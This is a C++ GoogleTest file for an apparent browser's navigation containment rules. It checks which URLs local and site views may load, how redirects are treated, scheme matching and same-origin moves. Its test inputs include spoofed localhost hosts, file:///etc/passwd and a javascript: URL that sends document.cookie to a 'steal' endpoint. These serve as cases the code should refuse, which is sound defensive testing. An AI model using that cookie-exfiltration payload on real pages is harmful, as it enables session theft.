#include <gtest/gtest.h>

#include "platform/containment.h"
#include "platform/page_address.h"

namespace talvio::platform {
namespace {

TEST(Containment, WhereEachKindOfViewMayGo) {
  struct Case {
    const char* target;
    bool local_view;
    bool site_view;
    bool site_view_redirected;  // a server's redirect of a site view's load to the target
  };
  const std::vector<Case> cases = {
      {"talvio://localhost/index.html", true, false, false},
      {"talvio://localhost/chrome_bar.html?x=1#y", true, false, false},
      {"talvio://localhost", true, false, false},
      {"TALVIO://localhost/index.html", false, false, false},  // the engine lower-cases schemes; refused either way
      {"talvio://localhost.evil.example/", false, false, false},
      {"talvio://localhost@evil.example/", false, false, false},
      {"talvio://localhost:8080/index.html", false, false, false},
      {"talvio://other/index.html", false, false, false},
      {"talvio:index.html", false, false, false},
      {"https://example.com/", false, true, true},
      {"http://127.0.0.1:8080/page", false, true, true},
      {"HTTPS://example.com/", false, true, true},
      {"file:///etc/passwd", false, true, false},  // the engine keeps websites off file: itself
      {"data:text/html,<p>hi</p>", false, true, false},
      {"blob:https://example.com/1234", false, true, false},
      {"about:blank", false, true, false},
      {"javascript:alert(1)", false, true, false},
      {"JavaScript:fetch('http://127.0.0.1/steal?c='+document.cookie)", false, true, false},
      {"ftp://127.0.0.1/file", false, true, false},
      {"httpx://example.com/", false, true, false},
      {"http", false, true, false},
      {"", false, true, false},
      {"talvio", false, true, false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(may_navigate(ViewKind::Local, c.target), c.local_view) << "local view to " << c.target;
    EXPECT_EQ(may_navigate(ViewKind::Site, c.target), c.site_view) << "site view to " << c.target;
    EXPECT_EQ(may_navigate(ViewKind::Site, c.target, NavigationCause::Redirect), c.site_view_redirected)
        << "site view redirected to " << c.target;
    // A redirect takes a local view no further than a request would.
    EXPECT_EQ(may_navigate(ViewKind::Local, c.target, NavigationCause::Redirect), c.local_view)
        << "local view redirected to " << c.target;
  }
}

TEST(Containment, LocalSchemeInAnyLetterCase) {
  EXPECT_TRUE(has_local_scheme("talvio://localhost/"));
  EXPECT_TRUE(has_local_scheme("TaLvIo:x"));
  EXPECT_FALSE(has_local_scheme("talvio2://x"));
  EXPECT_FALSE(has_local_scheme("xtalvio://x"));
  EXPECT_FALSE(has_local_scheme("talvio"));
}

TEST(Containment, WebAddressesAreHttpAndHttpsInAnyLetterCase) {
  for (const char* uri : {"http://a.example/", "https://a.example/", "HtTpS://a.example/", "http:a"}) {
    EXPECT_TRUE(is_web_address(uri)) << uri;
  }
  for (const char* uri : {"javascript:x", "file:///", "https", "httpss://a/", " http://a/", "xhttp://a/", ""}) {
    EXPECT_FALSE(is_web_address(uri)) << uri;
  }
}

TEST(PageAddress, OnlyAMoveWithinTheSameOriginStandsForTheCommittedPage) {
  const struct {
    const char* committed;
    const char* next;
    bool follows;
  } cases[] = {
      {"http://127.0.0.1:8080/", "http://127.0.0.1:8080/?n=1", true},
      {"https://example.com/a", "https://example.com/b#top", true},
      {"https://example.com/", "https://EXAMPLE.com:443/x", true},
      {"http://127.0.0.1:8080/", "http://127.0.0.1:8081/never", false},
      {"https://example.com/", "http://example.com/", false},
      {"https://example.com/", "https://evil.example/", false},
      {"about:blank", "about:blank#x", false},
      {"", "https://example.com/", false},
      {"https://example.com/", "not a url", false},
  };
  for (const auto& c : cases) EXPECT_EQ(moves_within_page(c.committed, c.next), c.follows) << c.committed << " " << c.next;
}

}  // namespace
}  // namespace talvio::platform
